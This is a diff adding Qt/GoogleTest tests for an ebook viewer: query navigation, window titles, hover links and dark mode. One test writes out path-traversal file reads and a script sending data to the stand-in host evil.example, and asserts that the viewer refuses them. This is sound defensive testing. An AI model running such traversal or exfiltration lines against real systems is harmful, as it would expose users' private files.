@@ -14,6 +14,7 @@
 
 #include <QAction>
 #include <QEventLoop>
+#include <QLabel>
 #include <QSignalSpy>
 #include <QTest>
 #include <QTimer>
@@ -142,7 +143,7 @@ TEST_F(ViewerLinkBook, LinksGoWhereTheirKindSays) {
         {"PictureBesideItsPageInASubFolder", "chapters/one.html", "picture",
          "file://{root}chapters/pic.png", "", ""},
         {"PictureWithAnAnchor", "index.html", "anchoredPicture", "", "location.href",
-         "book:{root}images/photo.jpg#x"},
+         "book://book/images/photo.jpg#x"},
         {"Page", "index.html", "page", "", "document.body.innerText", one},
         {"PageInAnotherLetterCase", "index.html", "otherCase", "", "document.body.innerText", one},
         {"NewWindowInTheSameView", "index.html", "blank", "", "document.body.innerText", one},
@@ -244,6 +245,181 @@ TEST(ViewerPages, LoadOnlyFilesOfTheBookOrBesideAFileTheReaderOpened) {
     form.findChild<QAction*>("Open1")->trigger();
     ASSERT_TRUE(loaded.wait(test::kLoadMilliseconds));
     EXPECT_EQ(RunJavaScript(form, "document.getElementById('near').naturalWidth"), "2");
+}
+
+// A search page that shows what it was asked, as the search pages of documentation sites do.
+const test::BookFiles kSearchBook = {
+    {"index.html",
+     "<a id=query href='search.html?q=lantern#results'>search</a>"
+     "<form action='search.html'><input name=q value='lantern keeper'>"
+     "<input type=submit id=get></form>"
+     "<form action='chapters/../search.html' method=post><input name=q value='tide &amp; time'>"
+     "<input type=submit id=post></form>"
+     "<form action='search.html' target=results><input name=q value=framed>"
+     "<input type=submit id=framed></form>"
+     "<form action='http://example.org/search'><input name=q value=away>"
+     "<input type=submit id=away></form>"
+     "<iframe name=results src='about:blank'></iframe>"},
+    {"search.html", "<p id=asked></p><script>document.getElementById('asked').textContent ="
+                    " new URLSearchParams(location.search).get('q') + location.hash</script>"},
+};
+
+struct QueryCase {
+    const char* name;
+    QString click; // the element the reader clicks; empty: `script` runs in the page instead
+    QString script;
+    QString asked; // where the answer shows
+    std::string shown;
+    std::string desktop;
+};
+
+// Links, forms of any method and scripts that lead to a page of the book show it with its query
+// in the book; only an address outside goes to the desktop.
+TEST(ViewerPages, PagesWithAQueryShowInTheBook) {
+    test::ScratchDir dir;
+    const std::string book = test::MakeEbook(dir, "Book", kSearchBook);
+    test::ScriptedDialogs dialogs;
+    RecordingDesktop desktop;
+    ViewerWindow form(dialogs, {book, std::nullopt, nullptr, nullptr, true, &desktop});
+    ASSERT_TRUE(WaitForLoad(form));
+    Show(form);
+    const QString top = "document.getElementById('asked').textContent";
+    const QString framed = "frames.results.document.getElementById('asked').textContent";
+    const std::vector<QueryCase> cases = {
+        {"Link", "query", "", top, "lantern#results", ""},
+        {"GetForm", "get", "", top, "lantern keeper", ""},
+        {"PostForm", "post", "", top, "tide & time", ""},
+        {"FormIntoAFrame", "framed", "", framed, "framed", ""},
+        {"ScriptNavigation", "", "location.href = 'search.html?q=' + 'scripted'", top, "scripted",
+         ""},
+        {"FormSentByAScript", "", "document.forms[0].submit()", top, "lantern keeper", ""},
+        {"FormToAnOutsideAddress", "away", "", "", "", "http://example.org/search?q=away&"},
+    };
+    for (const QueryCase& c : cases) {
+        SCOPED_TRACE(c.name);
+        ShowPage(form, "index.html");
+        desktop.opened.clear();
+        if (c.click.isEmpty())
+            RunJavaScript(form, c.script);
+        else
+            ClickElement(form, "document.getElementById('" + c.click + "')");
+        if (!c.desktop.empty()) {
+            ASSERT_TRUE(WaitUntil([&] { return !desktop.opened.empty(); }, 10000));
+            EXPECT_EQ(desktop.opened, std::vector<std::string>{c.desktop});
+            continue;
+        }
+        EXPECT_EQ(WaitForScript(form, c.asked, c.shown), c.shown);
+        EXPECT_TRUE(desktop.opened.empty());
+        EXPECT_TRUE(dialogs.messages.empty());
+    }
+}
+
+// A file the reader opens is no grant to the book's pages: a page's script can neither read
+// the files beside it nor, on its own, send anything out of the book.
+TEST(ViewerPages, AScriptReadsNoFileOfTheReadersAndSendsNothingOut) {
+    test::ScratchDir dir;
+    const std::string outside = dir.path() + "/outside/";
+    dir.Write("outside/opened.html", "<p>The reader's own page</p>");
+    dir.Write("outside/secret.txt", "the reader's secret");
+    const std::string book = test::MakeEbook(dir, "Book", {{"index.html", "<p>Start</p>"}});
+    test::ScriptedDialogs dialogs;
+    RecordingDesktop desktop;
+    ViewerWindow form(dialogs, {book, std::nullopt, nullptr, nullptr, true, &desktop});
+    ASSERT_TRUE(WaitForLoad(form));
+    Show(form);
+    form.SetOpenDialog([&]() -> std::optional<std::string> { return outside + "opened.html"; });
+    QSignalSpy loaded(PageView(form), &QWebEngineView::loadFinished);
+    form.findChild<QAction*>("Open1")->trigger();
+    ASSERT_TRUE(loaded.wait(test::kLoadMilliseconds));
+    EXPECT_EQ(RunJavaScript(form, "document.body.innerText"), "The reader's own page");
+    // The opened page reads its own folder.
+    const QString read = "(function (address) { try { var x = new XMLHttpRequest();"
+                         " x.open('GET', address, false); x.send(); return x.responseText; }"
+                         " catch (e) { return 'refused'; } })";
+    EXPECT_EQ(RunJavaScript(form, read + "('secret.txt')"), "the reader's secret");
+    form.findChild<QAction*>("Back1")->trigger();
+    ASSERT_TRUE(WaitForLoad(form));
+    ASSERT_EQ(RunJavaScript(form, "document.body.innerText"), "Start");
+
+    // The opened file's own address, and the ways a page would try to climb to it.
+    for (const QString& address :
+         {BookUrl(outside + "secret.txt").toString(),
+          QString("book:" + QString::fromStdString(outside) + "secret.txt"),
+          QString("book://book/../../../../../../../../" + QString::fromStdString(outside) +
+                  "secret.txt"),
+          QString("file://" + QString::fromStdString(outside) + "secret.txt")}) {
+        EXPECT_EQ(RunJavaScript(form, read + "('" + address + "')").find("secret"),
+                  std::string::npos)
+            << address.toStdString();
+    }
+    testing::internal::CaptureStderr();
+    RunJavaScript(form, "window.open('http://evil.example/collect?k=1');"
+                        " location.href = 'mailto:evil@example.org?body=2';");
+    QTest::qWait(1500);
+    const std::string refused = testing::internal::GetCapturedStderr();
+    EXPECT_TRUE(desktop.opened.empty());
+    EXPECT_NE(refused.find("Not opened without a click or key of the reader's: "
+                           "http://evil.example/collect\n"),
+              std::string::npos)
+        << refused;
+    EXPECT_TRUE(dialogs.messages.empty());
+}
+
+// The reader sees where they are and where a link leads; dark pages are theirs to choose.
+TEST(ViewerPages, TheTitleAndTheLinkUnderThePointerSayWhereTheReaderIs) {
+    test::ScratchDir dir;
+    const std::string book =
+        test::MakeEbook(dir, "Book",
+                        {{"index.html", "<title>Lantern Start</title><p style='font-size:40px'>"
+                                        "<a id=in href='chapters/one.html?x=1#top'>in</a> "
+                                        "<a id=out href='http://example.org/light'>out</a></p>"},
+                         {"chapters/one.html", "<p>One</p>"},
+                         {"PAGSET.CFG", "[Window]\r\nCaption=The Keeper\r\n"}});
+    test::ScriptedDialogs dialogs;
+    ViewerWindow form(dialogs, {book, std::nullopt, nullptr});
+    ASSERT_TRUE(WaitForLoad(form));
+    Show(form);
+    EXPECT_TRUE(WaitUntil([&] { return form.windowTitle() == "Lantern Start \u2013 The Keeper"; }))
+        << form.windowTitle().toStdString();
+
+    auto* hovered = form.findChild<QLabel*>("HoveredLink");
+    ASSERT_NE(hovered, nullptr);
+    const auto pointAt = [&](const QString& id) {
+        const QStringList at =
+            QString::fromStdString(RunJavaScript(form, "(function () { var r = document."
+                                                       "getElementById('" +
+                                                           id +
+                                                           "').getBoundingClientRect();"
+                                                           " return Math.round(r.left + 5) + ','"
+                                                           " + Math.round(r.top + 5); })()"))
+                .split(',');
+        QTest::mouseMove(PageView(form)->focusProxy(),
+                         QPoint(at.value(0).toInt(), at.value(1).toInt()));
+    };
+    pointAt("in");
+    EXPECT_TRUE(WaitUntil([&] { return hovered->isVisible(); }, 10000));
+    EXPECT_EQ(hovered->text().toStdString(), "/chapters/one.html?x=1#top");
+    pointAt("out");
+    EXPECT_TRUE(WaitUntil([&] { return hovered->text() == "http://example.org/light"; }, 10000))
+        << hovered->text().toStdString();
+
+    QSignalSpy chosen(&form, &ViewerWindow::DarkPagesChanged);
+    const QString filter = "getComputedStyle(document.documentElement).filter";
+    EXPECT_FALSE(form.DarkPages());
+    EXPECT_EQ(RunJavaScript(form, filter), "none");
+    form.findChild<QAction*>("DarkPages1")->trigger();
+    EXPECT_TRUE(form.DarkPages());
+    EXPECT_EQ(chosen.count(), 1);
+    EXPECT_NE(WaitForScript(form, filter, "invert(1) hue-rotate(180deg)").find("invert"),
+              std::string::npos);
+    ShowPage(form, "chapters/one.html");
+    EXPECT_NE(WaitForScript(form, filter, "invert(1) hue-rotate(180deg)").find("invert"),
+              std::string::npos);
+    // A page without a title of its own shows the caption alone.
+    EXPECT_TRUE(WaitUntil([&] { return form.windowTitle() == "The Keeper"; }))
+        << form.windowTitle().toStdString();
+    form.SetDarkPages(false);
+    EXPECT_EQ(WaitForScript(form, filter, "none"), "none");
 }
 
 // A chain of pages, each with a link to the next.
@@ -544,7 +720,7 @@ TEST(ViewerPages, TextsThatNameNoCharacterSetAreUtf8) {
     EXPECT_EQ(RunJavaScript(form, "document.body.innerText"), "Caf\xc3\xa9 \xc3\x98rsted");
     for (const auto& [page, text] : {std::pair{"notes.txt", "Keeper \xc3\x85s\xc3\xa9\n"},
                                      std::pair{"old.html", "Caf\xc3\xa9"}}) {
-        PageView(form)->setUrl(QUrl(QString("book:/") + page));
+        PageView(form)->setUrl(QUrl(QString("book://book/") + page));
         ASSERT_TRUE(WaitForLoad(form));
         EXPECT_EQ(RunJavaScript(form, "document.body.innerText"), text) << page;
     }
